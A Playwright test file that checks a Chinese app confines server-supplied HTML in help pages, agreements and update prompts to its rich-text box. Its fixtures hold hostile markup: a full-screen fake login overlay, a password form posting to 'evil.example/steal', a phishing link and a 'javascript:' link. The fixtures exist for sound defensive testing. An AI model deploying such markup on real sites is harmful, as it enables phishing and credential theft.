import type { Locator, Page } from '@playwright/test'
import { appUrl, expect, logIn, openApp, standIn, test } from '../fixtures'

/** Server HTML that tries to leave its box, to phish and to leave the app. */
const HOSTILE =
  '<div data-hostile style="position:fixed;inset:0;z-index:99999;background:#f00">假登录</div>' +
  '<div data-hostile style="position:absolute;top:-400px;left:-400px;width:3000px;height:3000px">大</div>' +
  '<div data-hostile style="width:4000px;height:60%;margin-left:-1000px">宽</div>' +
  '<form action="https://evil.example/steal"><input name="pw" type="password">' +
  '<select><option>a</option></select><textarea>t</textarea><button>登录</button></form>' +
  '<p><strong>粗体</strong><span style="color: rgb(0, 128, 0)">绿字</span></p>'

const LINKS =
  '<p><a href="https://evil.example/phish">外链</a></p>' +
  '<p><a href="javascript:alert(1)">脚本链</a></p>' +
  '<p><a href="#/pages/member/info/help?id=14">内链</a></p>'

type Box = { x: number; y: number; width: number; height: number }

function inside(inner: Box, outer: Box): boolean {
  const within = (a: number, lo: number, hi: number) => a >= lo - 1 && a <= hi + 1
  // what is drawn of an element is its box clipped to the rich text
  return (
    within(Math.max(inner.x, outer.x), outer.x, outer.x + outer.width) &&
    within(Math.max(inner.y, outer.y), outer.y, outer.y + outer.height)
  )
}

/** Every hostile element paints only inside the widget: nothing of it lies outside its box. */
async function expectContained(page: Page, text: Locator): Promise<void> {
  await expect(text.locator('strong')).toHaveText('粗体')
  await expect(text.getByText('绿字')).toHaveCSS('color', 'rgb(0, 128, 0)')
  expect(await text.locator('form, input, select, option, textarea, button').count()).toBe(0)
  const outer = await text.boundingBox()
  expect(outer).not.toBeNull()
  // a point of the page outside the widget shows the app, not the server's markup
  const outsideHits = await page.evaluate((box) => {
    const points = [
      [2, 2],
      [window.innerWidth - 2, 2],
      [2, window.innerHeight - 2],
      [window.innerWidth - 2, window.innerHeight - 2],
      [window.innerWidth / 2, 2],
    ].filter(
      ([x, y]) => x! < box.x || x! > box.x + box.width || y! < box.y || y! > box.y + box.height,
    )
    return points.map(
      ([x, y]) => document.elementFromPoint(x!, y!)?.closest('[data-hostile]') !== null,
    )
  }, outer!)
  expect(outsideHits.every((hit) => !hit)).toBe(true)
  for (const hostile of await text.locator('[data-hostile]').all()) {
    const box = await hostile.boundingBox()
    if (box) expect(inside(box, outer!)).toBe(true)
  }
}

/** A tap on the foreign link opens it beside the app, which stays where it was. */
async function expectLinkOpensOutside(page: Page, text: Locator): Promise<void> {
  const before = page.url()
  const opened = page.context().waitForEvent('page')
  await text.getByText('外链').click()
  const outside = await opened
  expect(outside.url()).toMatch(/^https:\/\/evil\.example\/phish|^about:blank|chrome-error/)
  expect(await outside.evaluate(() => window.opener)).toBeNull()
  expect(page.url()).toBe(before)
  await outside.close()
}

test.describe('server HTML stays in its box', () => {
  test('on the help page, under a header that can still be tapped', async ({ page }) => {
    await standIn.set('article', { id: 104, article_name: '帮助中心', content: HOSTILE })
    await openApp(page, 'web', '/home')
    // the router follows address changes once its first page is drawn
    await expect(page.getByTestId('nav-bar')).toBeVisible()
    await page.evaluate(() => (location.hash = '#/pages/member/info/help'))
    const text = page.locator('.rich-text')
    await expectContained(page, text)
    await page.getByRole('button', { name: '返回' }).click()
    await expect(page).toHaveURL(appUrl('web', '/home'))
  })

  test('links on the help page: foreign ones open beside the app, app routes go through the router', async ({
    page,
  }) => {
    await standIn.set('article', { id: 104, article_name: '帮助中心', content: LINKS })
    await openApp(page, 'web', '/pages/member/info/help')
    const text = page.locator('.rich-text')
    await expectLinkOpensOutside(page, text)
    await text.getByText('脚本链').click()
    await expect(page).toHaveURL(appUrl('web', '/pages/member/info/help'))
    await text.getByText('内链').click()
    await expect(page).toHaveURL(appUrl('web', '/pages/member/info/help?id=14'))
  })

  test('on the public agreement, whose buttons still work', async ({ page, context }) => {
    // the application the agreement leads to needs a member
    await logIn(context)
    await standIn.set('article', { id: 25, article_name: '商家服务协议', content: HOSTILE })
    await openApp(page, 'web', '/pages/public/agreement')
    const text = page.locator('.rich-text')
    await expectContained(page, text)
    await page.getByText('我已阅读并同意《商家服务协议》').click()
    await page.getByRole('button', { name: '同意协议' }).click()
    await expect(page).toHaveURL(appUrl('web', '/pages/merchant/apply'))
  })

  for (const [what, content] of [
    ['stays in its box', HOSTILE],
    ['opens foreign links beside the app', LINKS],
  ] as const) {
    test(`the article popup of the agreement dialog ${what}`, async ({ page }) => {
      await standIn.set('article', { id: 223, article_name: '隐私协议', content })
      await openApp(page, 'android', '/pages/member/smslogin')
      await page.getByTestId('agreement-dialog').getByText('《岚翎途云栖驿站隐私协议》').click()
      const text = page.getByTestId('article-popup').locator('.rich-text')
      if (content === HOSTILE) await expectContained(page, text)
      else await expectLinkOpensOutside(page, text)
    })
  }

  test('in the update prompt, which can still be closed', async ({ page }) => {
    await standIn.set('version', {
      device_type: 2,
      version: '1.2.17',
      force_update: 0,
      update_description: HOSTILE,
    })
    await openApp(page, 'android', '/home')
    const prompt = page.getByTestId('update-prompt')
    const text = prompt.locator('.rich-text')
    await expectContained(page, text)
    await prompt.getByRole('button', { name: '关闭提示' }).click()
    await expect(prompt).toHaveCount(0)
  })
})
